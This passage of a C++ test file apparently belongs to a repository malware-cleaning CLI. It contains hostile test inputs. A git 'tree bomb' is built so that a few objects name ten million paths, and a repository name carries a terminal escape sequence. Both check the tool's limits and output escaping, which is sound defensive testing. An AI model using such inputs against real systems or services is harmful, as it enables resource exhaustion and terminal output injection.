      return std::string(strs::TrimSpace(out.out));
    };
    // A blob of one line and a tree that names it f.js form the bottom level. Each line given to
    // mktree has mode, type and hash, then a tab and the name.
    std::string tree =
        in({"mktree"}, "100644 blob " + in({"hash-object", "-w", "--stdin"}, "x\n") + "\tf.js\n");
    // Each level names the tree below ten times, as d0 to d9. Git stores equal trees once, so
    // seven levels add seven objects while the number of paths grows to 10^7. Nothing is checked
    // out here, since that would write every one of those files.
    for (int d = 0; d < 7; ++d) {
      std::string listing;
      for (int i = 0; i < 10; ++i)
        listing += "040000 tree " + tree + "\td" + std::to_string(i) + "\n";
      tree = in({"mktree"}, listing);
    }
    // The commit has main as its parent, so comparing the two would have to go through the whole
    // tree. Pointing refs/heads/side at it turns it into an ordinary branch for the program to
    // find.
    in({"update-ref", "refs/heads/side", in({"commit-tree", "-p", "main", "-m", "side", tree}, "")},
       "");
  }
  list({deep, bomb});
  // The second round shows that nothing was remembered from the first: "Resuming:" must be missing
  // again, and each branch gives the same error as before.
  for (int run = 1; run <= 2; ++run) {
    SCOPED_TRACE(run);
    const std::string json = tmp_.path() + "/unread" + std::to_string(run) + ".json";
    const auto t0 = std::chrono::steady_clock::now();
    CliResult r = clean({"--ci", "--json", json});
    const double seconds =
        std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
    // Covers child processes that have ended and been waited for, and reports the largest of them,
    // not their sum. The value does not go down again, so the second round's figure includes the
    // first.
    struct rusage use {};
    ::getrusage(RUSAGE_CHILDREN, &use);
    std::printf("[ measured ] run %d: %.1f s, peak RSS of any child so far %ld MiB\n", run, seconds,
                use.ru_maxrss >> 10);
    // About 10 s alone in the sanitizer build (it was 4 minutes when every folder level started
    // a git process); the bound leaves room for a loaded machine.
    EXPECT_LT(seconds, 180);
    // Linux gives ru_maxrss in KiB, so 2^20 means 1 GiB; the line printed above shifts by 10 to
    // show MiB.
    EXPECT_LT(use.ru_maxrss, 1L << 20);
    EXPECT_EQ(r.code, 1) << r.out << r.err;
    EXPECT_THAT(r.out, HasSubstr("error: not read whole: Folder not scanned"));
    EXPECT_THAT(r.out, HasSubstr("error: not checked out: it holds more than 100000 files"));
    EXPECT_THAT(r.out, HasSubstr("a commit's tree holds more than 100000 paths"));
    EXPECT_THAT(r.out, Not(HasSubstr("Resuming:")));
    EXPECT_THAT(r.out, HasSubstr("[2/2] alice/bomb"));
    // Three branches exist in all, main of deep and main and side of bomb, and the loop below
    // expects the status error for each of them. One unreadable branch in bomb thus keeps its
    // harmless main from being called clean as well.
    EXPECT_THAT(r.out, HasSubstr("  Failed:                  3\n"));
    auto doc = base::json::Parse(fs::ReadFile(json).value_or(""));
    ASSERT_TRUE(doc) << r.out;
    for (const auto& res : (*doc)["results"]) {
      for (const auto& b : res["branches"]) {
        EXPECT_EQ(b["status"], "error") << res["repo"] << " " << b["name"];
      }
    }
  }
  auto state = fs::ReadFile(data_ + "/github-clean-state.json").value_or("");
  // The quotes are part of the search, so it looks for the status value and would not trip over
  // the word inside a longer text.
  EXPECT_THAT(state, Not(HasSubstr("\"clean\"")));
}

TEST_F(GithubCleanTest, RepositoryNamesAreEscaped) {
  FakeRepo odd = clean_repo("alice", "plain");
  // Renamed after the remote was made, so the escape character is only in what the API reports and
  // not in a path on disk.
  odd.name = "evil\x1b[31mred";
  list({odd});
  CliResult r = clean({"--ci", "--list"});
  EXPECT_EQ(r.code, 0);
  EXPECT_THAT(r.out, HasSubstr("alice/evil\\x1b[31mred"));
  EXPECT_THAT(r.out, Not(HasSubstr("\x1b")));
}

TEST_F(GithubCleanTest, UsageText) {
  CliResult r = RunCli({"github-clean", "-h"}, {.env = env()});
  // Asking for help prints the usage to standard error and exits with 2, like the other runs that
  // end before a pass.
  EXPECT_EQ(r.code, 2);
  EXPECT_THAT(r.err, HasSubstr("Usage: rookhollow github-clean [options]\n\nClones every "
                               "repository the token can push to"));
  EXPECT_THAT(r.err, HasSubstr("  -token PAT\n"));
  EXPECT_THAT(r.err, HasSubstr("(default \"https://api.github.com\")"));
  EXPECT_THAT(r.err, HasSubstr("\nFull documentation: rookhollow help github-clean\n"));
}

// --- output functions -------------------------------------------------------------------------

findings::FindingPtr finding(findings::Severity s, std::string title, std::string path,
                             std::string remediation = {}) {
  auto f = std::make_shared<findings::Finding>();
  f->Severity = s;
  f->Title = std::move(title);
  f->Path = std::move(path);
  f->Remediation = std::move(remediation);
  return f;
}

// Collects what the output functions write. The stream is declared before the UI because the UI
// gets a pointer to it and members are built in the order of declaration. With terminal set to
// true the output has colour codes.
struct Printed {
  std::ostringstream out;
  ui::UI u;
  explicit Printed(bool terminal = false) : u(ui::New(false, false, ui::Output{&out, terminal})) {}
  std::string text() const { return out.str(); }
};

TEST(GithubCleanOutput, BranchLinesAndFindings) {
  using findings::Severity;
  // One result with a branch for each way a line can look. The text is compared as a whole, so the
  // order of the branches, the indentation and the trailing blanks all count.
  remediate::Result r;
  r.Repo = "o/r";
  remediate::Branch manual{.Name = "manual", .Status = "manual"};
  // Severity decides how a finding is shown: the high one gets "!" and its path, the warning
  // becomes a note with its remediation, and the one at info level is not listed. The heading
  // still counts all three.
  manual.Findings = {finding(Severity::kHigh, "Hidden code", "a.js"),
                     finding(Severity::kWarning, "Odd file", "b.js", " first step \n second\n"),
                     finding(Severity::kInfo, "Info only", "c.js")};
  remediate::Branch noted{.Name = "noted", .Status = "clean"};
  noted.Findings = {finding(Severity::kWarning, "Note\x1b only", "d.js", "look")};
  remediate::Branch failed{.Name = "fix/\x07", .Status = "push-failed", .Error = "denied"};
  remediate::Branch broken{.Name = "broken", .Status = "error", .Error = "checkout failed"};
  // The time is shown as written, 05:06, without converting the +01:00 offset. The entry after it
  // has a time that is too short to cut, and it is printed as it stands.
  remediate::Branch resumed{.Name = "old",
                            .Status = "pushed",
                            .Commit = "abc1234",
                            .Resumed = true,
                            .At = "2026-03-04T05:06:07+01:00"};
  remediate::Branch short_time{.Name = "s", .Status = "clean", .Resumed = true, .At = "2026"};
  r.Branches = {manual, noted, failed, broken, resumed, short_time};
  r.History = {finding(Severity::kWarning, "2 commit(s) touch payload code", "")};

  Printed p;
  cli::PrintResult(p.u, r);
  // The remediation " first step \n second\n" is split at newlines and each part is trimmed. The
  // newline at its end leaves an empty last part, which shows up as the line made of spaces.
  // Control characters in titles and branch names appear as escapes.
  EXPECT_EQ(p.text(),
            "    manual                         needs review  3 finding(s) Rookhollow does not "
            "auto-fix\n"
            "      ! Hidden code  a.js\n"
            "      note: Odd file\n"
            "            first step\n"
            "            second\n"
            "            \n"
            "    noted                          clean\n"
            "      note: Note\\x1b only\n"
            "            look\n"
            "    fix/\\x07                       fixed locally, PUSH FAILED: denied\n"
            "    broken                         error: checkout failed\n"
            "    old                            fixed earlier (2026-03-04 05:06, pushed abc1234), "
            "unchanged since\n"
            "    s                              clean, unchanged since verified 2026\n"
            "    history: 2 commit(s) touch payload code\n");

  // An error of the whole repository shows only that line.
  r.Error = "clone failed: boom";
  Printed e;
  cli::PrintResult(e.u, r);
  EXPECT_EQ(e.text(), "  x clone failed: boom\n");

  // In colour the name's codes count toward its 30 columns.
  remediate::Result c;
  c.Branches = {remediate::Branch{.Name = "main", .Status = "clean"}};
  Printed col(true);
  cli::PrintResult(col.u, c);
  // "main" has 4 characters and the codes around it 4 each, which makes 12, so 18 spaces fill the
  // 30 columns. On screen the coloured column is therefore narrower than the plain one.
  EXPECT_EQ(col.text(),
            "    \x1b[1mmain\x1b[0m" + std::string(18, ' ') + " \x1b[1;32mclean\x1b[0m\n");
}

TEST(GithubCleanOutput, SummaryRowsAndAdvice) {
  // One repository has a branch pushed by an earlier run and one still infected; the other failed
  // as a whole. The resumed push appears in two rows, as fixed and as verified earlier. There is
  // no row for manual review because its count is zero, and 400 ms are shown as 0s.
  remediate::Result a;
  a.Repo = "z/last";
  a.Branches = {{.Name = "main", .Status = "pushed", .Commit = "c1", .Resumed = true},
                {.Name = "dev", .Status = "infected"}};
  remediate::Result b;
  b.Repo = "a/first";
  b.Error = "clone failed";
  Printed dry;
  EXPECT_EQ(cli::Summarize(dry.u, {a, b}, false, std::chrono::milliseconds(400)), 1);
  EXPECT_EQ(dry.text(), "\n" + std::string(70, '-') + "\n  SUMMARY\n" + std::string(70, '-') +
                            "\n"
                            "  Repositories:            2\n"
                            "  Branches clean:          0\n"
                            "  Branches infected:       1\n"
                            "  Branches fixed+pushed:   1 (1 in earlier runs)\n"
                            "  Verified by earlier runs: 1 of the branches above, unchanged since\n"
                            "  Failed:                  1\n"
                            "    x a/first: clone failed\n"
                            "  Duration:                0s\n"
                            "\n"
                            "  ! Dry run. Re-run with --apply to commit and push these fixes. The "
                            "downloaded repositories are kept, so nothing is cloned twice.\n"
                            "  i Protected branches: allow the push temporarily or open a PR from "
                            "a clean branch. Archived repos must be unarchived first.\n");

  // A fixing pass whose pushes are all resumed gives no "Pushed fixes." advice.
  remediate::Result resumed;
  resumed.Repo = "o/r";
  resumed.Branches = {{.Name = "main", .Status = "pushed", .Resumed = true}};
  Printed fix(true);
  // The exit code is 0 because the only branch is already fixed. With nothing pushed in this pass,
  // the advice to rotate secrets is not repeated.
  EXPECT_EQ(cli::Summarize(fix.u, {resumed}, true, std::chrono::seconds(2)), 0);
  EXPECT_THAT(fix.text(), HasSubstr("  Branches fixed+pushed:   \x1b[1;32m1 (1 in earlier runs)"
                                    "\x1b[0m\n"));
  EXPECT_THAT(fix.text(), HasSubstr("  Duration:                2s\n"));
  EXPECT_THAT(fix.text(), Not(HasSubstr("Pushed fixes")));
}

TEST(GithubCleanOutput, ProgressWithKeptClonesOnly) {
  base::fs::TempDir tmp("rh-ghclean-progress-");
  // The folder is new and empty, so the state starts without any remembered branch. The check that
  // the output ends with the first message also shows that no line about kept clones follows it.
  auto state = remediate::LoadState(tmp.path());
  Printed none;
  cli::PrintProgress(none.u, *state);
  EXPECT_THAT(none.text(),
              ::testing::EndsWith("  Nothing is remembered yet. A run records every branch it "
                                  "finishes.\n"));
  ASSERT_TRUE(base::fs::MkdirAll(state->clones_dir() + "/k-1"));
  // One folder under the clones directory counts as one kept repository. The file holds 3 * 2^20
  // bytes, which is printed as 3 MB.
  ASSERT_TRUE(base::fs::WriteFile(state->clones_dir() + "/k-1/f", std::string(3 << 20, 'x')));
  Printed kept;
  cli::PrintProgress(kept.u, *state);
  EXPECT_THAT(kept.text(),
              ::testing::EndsWith("  Nothing is remembered yet. A run records every branch it "
                                  "finishes.\n  1 repositories with branches still to fix are "
                                  "kept on disk for --apply (3 MB); removed after a few days "
                                  "(clone_keep_days) or by --fresh.\n"));
}

TEST(GithubCleanOutput, Helpers) {
  EXPECT_EQ(cli::ShownTime("2026-03-04T05:06:07Z"), "2026-03-04 05:06");
  // This text has 15 characters, one short of the 16 that reach from the year to the minutes, so
  // it comes back unchanged, with its T. The complete time above is cut after 16 and its T becomes
  // a blank.
  EXPECT_EQ(cli::ShownTime("2026-03-04T05:0"), "2026-03-04T05:0");
  github::Repo r;
  EXPECT_EQ(cli::RepoTag(r), "");
  r.Private = r.Fork = r.Archived = true;
  EXPECT_EQ(cli::RepoTag(r), "private, fork, archived");
  r.Private = false;
  EXPECT_EQ(cli::RepoTag(r), "fork, archived");
  // The letter takes two bytes in UTF-8 but one column. Padding to 3 has to add two blanks;
  // counting bytes would add only one.
  EXPECT_EQ(cli::PadRight("é", 3), "é  ");
}

}  // namespace
}  // namespace rookhollow::testing
